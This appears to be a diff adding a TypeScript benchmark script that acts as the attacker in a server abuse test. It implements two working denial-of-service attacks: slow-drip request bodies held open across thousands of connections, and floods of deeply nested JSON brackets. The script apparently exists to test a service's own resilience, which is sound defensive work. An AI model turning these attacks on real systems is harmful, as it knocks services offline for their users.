@@ -1,0 +1,67 @@
+// The attacker of the abuse bench, in a process of its own so that its work never slows the
+// victim's client: `node --import tsx bench/abuse.attacks.ts <attack> <base> <from>` runs the
+// attack from source address <from> until it is killed.
+import { connect, type Socket } from 'node:net';
+
+const [attack, base, from] = process.argv.slice(2);
+const { hostname, port } = new URL(base);
+
+const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));
+
+function open(): Socket {
+  const socket = connect({ host: hostname, port: Number(port), localAddress: from });
+  socket.on('error', () => {});
+  return socket;
+}
+
+/**
+ * Opens `perSecond` connections a second, up to `most` at a time, each sending its headers and then
+ * one body byte every 20 s.
+ */
+async function slowBodies(perSecond: number, most: number): Promise<never> {
+  let open_ = 0;
+  const one = () => {
+    open_++;
+    const socket = open();
+    socket.once('connect', () => {
+      socket.write(
+        'POST /api/v1/login HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n' +
+          'Content-Length: 1000000\r\n\r\n{',
+      );
+      const drip = setInterval(() => socket.write(' '), 20_000);
+      socket.once('close', () => clearInterval(drip));
+    });
+    // A dropped connection is replaced on the next beat, so the pressure never lets up.
+    socket.once('close', () => open_--);
+  };
+  for (;;) {
+    for (let i = 0; i < perSecond / 10 && open_ < most; i++) one();
+    await sleep(100);
+  }
+}
+
+/** `connections` loops posting 1 MB of nested brackets without a session, as fast as answered. */
+async function nestedBodies(connections: number): Promise<never> {
+  const body = '['.repeat(1_000_000);
+  const loop = async () => {
+    for (;;) {
+      await new Promise<void>((done) => {
+        const socket = open();
+        socket.once('connect', () =>
+          socket.write(
+            'POST /api/v1/check/report/submit HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/json\r\n' +
+              `Content-Length: ${body.length}\r\nConnection: close\r\n\r\n${body}`,
+          ),
+        );
+        socket.on('data', () => {});
+        socket.once('close', () => done());
+      });
+    }
+  };
+  await Promise.all(Array.from({ length: connections }, loop));
+  throw new Error('unreachable');
+}
+
+if (attack === 'slow-bodies') await slowBodies(2000, 10_500);
+else if (attack === 'nested-bodies') await nestedBodies(4);
+else throw new Error(`unknown attack ${attack}`);
